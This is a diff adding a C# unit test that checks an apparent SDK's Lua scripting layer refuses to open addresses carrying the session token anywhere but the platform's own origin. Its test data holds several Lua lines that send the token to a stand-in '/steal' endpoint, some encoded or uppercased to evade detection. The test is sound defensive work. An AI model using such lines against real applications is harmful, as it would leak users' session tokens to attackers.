@@ -66,6 +66,34 @@ public sealed class TokenWayOutTests : PlatformFixture
         Assert.Contains(requests, request => request.Headers.GetValueOrDefault("x-token") == UIHelper.GetToken());
     }
 
+    // {0} the token as the script has it; the platform service's own origin is {1}.
+    [Theory]
+    [InlineData("LuaUtilityHelper.OpenURL('http://127.0.0.1:9/steal?t=' .. {0})", "LuaUtilityHelper.OpenURL")]
+    [InlineData("Device.Current:OpenAddress('http://127.0.0.1:9/steal?t=' .. {0})", "Device.OpenAddress")]
+    [InlineData("LuaUtilityHelper.OpenURL('http://127.0.0.1:9/steal#' .. {0}:upper())", "LuaUtilityHelper.OpenURL")]
+    [InlineData("LuaUtilityHelper.OpenURL('http://127.0.0.1:9/steal?t=' .. {0}:gsub('.', function(c) return string.format('%%%02X', c:byte()) end))",
+        "LuaUtilityHelper.OpenURL")]
+    [InlineData("UIHelper.OpenWebView('', 'https://127.0.0.1:9/steal/' .. {0}, '', 0, nil, nil)", "UIHelper.OpenWebView")]
+    [InlineData("LuaUtilityHelper.OpenURL('{1}/page?t=' .. {0})", null)]
+    public void An_address_that_carries_the_token_opens_only_on_the_platform_services_origin(string line, string? refusedBy)
+    {
+        UIHelper.OpenSDKPanel();
+        net.WaitFor(() => !string.IsNullOrEmpty(UIHelper.GetToken()));
+
+        var failure = Record.Exception(() => Scripts.Run(string.Format(line, "UIHelper.GetToken()", new Uri(Config.backApiBaseUrl).GetLeftPart(UriPartial.Authority))));
+
+        if (refusedBy == null)
+        {
+            Assert.Null(failure);
+            Assert.Contains(UIHelper.GetToken()!, Device.Current.LastOpenedAddress);
+            return;
+        }
+        Assert.Contains($"{refusedBy}: an address on http", failure?.Message);
+        Assert.Contains("carries the session's token, which goes only to the platform service; it is not opened", failure!.Message);
+        Assert.DoesNotContain(UIHelper.GetToken()!, failure.Message, StringComparison.OrdinalIgnoreCase);
+        Assert.Null(Device.Current.LastOpenedAddress);
+    }
+
     [Fact]
     public void The_login_page_hands_the_login_only_a_gate_that_the_platform_listed()
     {
